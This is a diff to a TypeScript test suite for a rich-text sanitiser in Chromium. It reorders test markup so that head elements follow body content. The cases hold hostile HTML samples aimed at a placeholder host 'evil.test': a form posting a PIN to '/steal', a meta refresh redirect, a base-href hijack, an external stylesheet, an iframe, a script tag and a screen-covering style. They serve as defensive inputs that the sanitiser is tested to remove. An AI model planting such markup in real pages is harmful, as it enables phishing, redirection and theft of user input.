@@ -83,7 +83,10 @@ describe('rich text sanitising in Chromium', () => {
   })
 })
 
-/** A case per setting of the markup policy: the markup, and what must not be left of it. */
+/**
+ * A case per setting of the markup policy: the markup, and what must not be left of it. Elements
+ * that would open a document's head come after body content, or the parser alone drops them.
+ */
 const POLICY_CASES: Array<{ setting: string; markup: string; gone: string }> = [
   { setting: 'script', markup: '<p>a</p><script>window.x=1</script>', gone: 'script' },
   { setting: 'iframe', markup: '<iframe src="https://evil.test/"></iframe>', gone: 'iframe' },
@@ -94,18 +97,18 @@ const POLICY_CASES: Array<{ setting: string; markup: string; gone: string }> = [
     markup: '<form action="https://evil.test/steal"><input name="pin"></form>',
     gone: 'form, [action]',
   },
-  { setting: 'style', markup: '<style>body{display:none}</style><p>Text</p>', gone: 'style' },
+  { setting: 'style', markup: '<p>Text</p><style>body{display:none}</style>', gone: 'style' },
   {
     setting: 'link',
-    markup: '<link rel="stylesheet" href="https://evil.test/x.css"><p>Text</p>',
+    markup: '<p>Text</p><link rel="stylesheet" href="https://evil.test/x.css">',
     gone: 'link',
   },
   {
     setting: 'meta',
-    markup: '<meta http-equiv="refresh" content="0;url=https://evil.test/"><p>Text</p>',
+    markup: '<p>Text</p><meta http-equiv="refresh" content="0;url=https://evil.test/">',
     gone: 'meta',
   },
-  { setting: 'base', markup: '<base href="https://evil.test/"><p>Text</p>', gone: 'base' },
+  { setting: 'base', markup: '<p>Text</p><base href="https://evil.test/">', gone: 'base' },
   { setting: 'style=', markup: '<p style="position:fixed;inset:0">Cover</p>', gone: '[style]' },
   {
     setting: 'srcdoc=',
